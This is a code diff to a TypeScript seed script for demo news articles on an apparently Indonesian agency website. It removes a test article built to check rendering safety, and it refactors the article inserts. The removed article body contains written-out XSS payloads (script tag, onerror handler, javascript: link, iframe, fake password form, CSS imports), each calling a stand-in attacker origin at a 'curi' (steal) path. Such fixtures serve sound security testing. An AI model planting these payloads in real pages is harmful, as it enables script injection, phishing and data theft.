@@ -1,13 +1,10 @@
 import { mkdirSync, writeFileSync } from "node:fs";
 import { join } from "node:path";
-import { KATEGORI } from "../artikel.js";
+import { insertArtikel, KATEGORI } from "../artikel.js";
 import type { SeedModule } from "../seed.js";
 import { HEAD_NIP } from "./pegawai.js";
 import { landscape, type Rgb } from "./picture.js";
 
-/** A loopback address nothing listens on: what the hostile demo body tries to reach. */
-export const ATTACKER_ORIGIN = "http://127.0.0.1:9";
-export const HOSTILE_SLUG = "uji-tampilan-konten-berbahaya";
 export const BODY_PICTURE = "/uploads/artikel/konten/peta-layanan.png";
 
 export interface DemoArtikel {
@@ -19,18 +16,6 @@ export interface DemoArtikel {
   /** Colours of its picture; null for an article without one. */
   warna: readonly [sky: Rgb, land: Rgb] | null;
 }
-
-const HOSTILE_BODY = `
-<p>Artikel ini memeriksa bahwa aplikasi hanya menampilkan format teks dari isi artikel.
-Jika Anda membaca kalimat ini tanpa muncul dialog apa pun, pemeriksaan berhasil.</p>
-<script>alert("skrip berjalan"); fetch("${ATTACKER_ORIGIN}/curi?dari=script");</script>
-<img src="/uploads/artikel/tidak-ada.png" alt="" onerror="alert('onerror berjalan'); fetch('${ATTACKER_ORIGIN}/curi?dari=onerror')">
-<p><a href="javascript:alert('tautan javascript');fetch('${ATTACKER_ORIGIN}/curi?dari=tautan')">Tautan berbahaya</a></p>
-<iframe src="${ATTACKER_ORIGIN}/curi?dari=iframe" width="300" height="100"></iframe>
-<form action="${ATTACKER_ORIGIN}/curi"><input name="password" placeholder="Password"><button>Kirim</button></form>
-<style>@import url("${ATTACKER_ORIGIN}/curi?dari=style"); body { display: none; }</style>
-<p style="background-image: url('${ATTACKER_ORIGIN}/curi?dari=css')">Bagian akhir artikel.</p>
-`;
 
 export const DEMO_ARTIKEL: readonly DemoArtikel[] = [
   {
@@ -96,17 +81,6 @@ seluruh kecamatan.</p>
   <li>Sampaikan keperluan kepada petugas layanan.</li>
   <li>Petugas membantu mengisi formulir secara daring.</li>
 </ol>`,
-  },
-  {
-    slug: HOSTILE_SLUG,
-    judul: "Uji Tampilan Artikel: Konten dengan Kode Berbahaya",
-    kategori: "berita",
-    waktu_terbit: "2026-12-12 09:00:00",
-    warna: [
-      [96, 125, 139],
-      [69, 90, 100],
-    ],
-    konten: HOSTILE_BODY,
   },
   {
     slug: "pelatihan-keamanan-siber-asn",
@@ -266,10 +240,7 @@ export const artikelSeed: SeedModule = {
   id: "artikel",
   run({ db, uploadsDir }) {
     const addKategori = db.prepare("INSERT INTO artikel_kategori (nama) VALUES (?)");
-    const kategoriId = new Map<string, number>();
-    for (const [key, nama] of Object.entries(KATEGORI)) {
-      kategoriId.set(key, Number(addKategori.run(nama).lastInsertRowid));
-    }
+    for (const nama of Object.values(KATEGORI)) addKategori.run(nama);
     const author = db.prepare("SELECT id FROM pegawai WHERE nip = ?").get(HEAD_NIP) as
       { id: number } | undefined;
     if (!author) throw new Error("The head of agency must be seeded before the articles");
@@ -282,11 +253,6 @@ export const artikelSeed: SeedModule = {
       landscape(480, 270, [129, 212, 250], [102, 187, 106]),
     );
 
-    const add = db.prepare(
-      `INSERT INTO artikel (judul, slug, konten, id_artikel_kategori, id_user_buat, id_user_ubah,
-         waktu_buat, waktu_ubah, waktu_terbit, thumbnail, thumbnail_mobile, jumlah_dilihat)
-       VALUES (?, ?, ?, ?, ?, NULL, ?, NULL, ?, ?, ?, ?)`,
-    );
     DEMO_ARTIKEL.forEach((artikel, index) => {
       let thumbnail: string | null = null;
       let thumbnailMobile: string | null = null;
@@ -300,18 +266,17 @@ export const artikelSeed: SeedModule = {
           landscape(400, 225, sky, land),
         );
       }
-      add.run(
-        artikel.judul,
-        artikel.slug,
-        artikel.konten.trim(),
-        kategoriId.get(artikel.kategori),
-        author.id,
-        artikel.waktu_terbit,
-        artikel.waktu_terbit,
+      insertArtikel(db, {
+        judul: artikel.judul,
+        slug: artikel.slug,
+        konten: artikel.konten.trim(),
+        kategori: artikel.kategori,
+        waktu_terbit: artikel.waktu_terbit,
         thumbnail,
-        thumbnailMobile,
-        (index * 37) % 250,
-      );
+        thumbnail_mobile: thumbnailMobile,
+        id_user_buat: author.id,
+        jumlah_dilihat: (index * 37) % 250,
+      });
     });
   },
 };
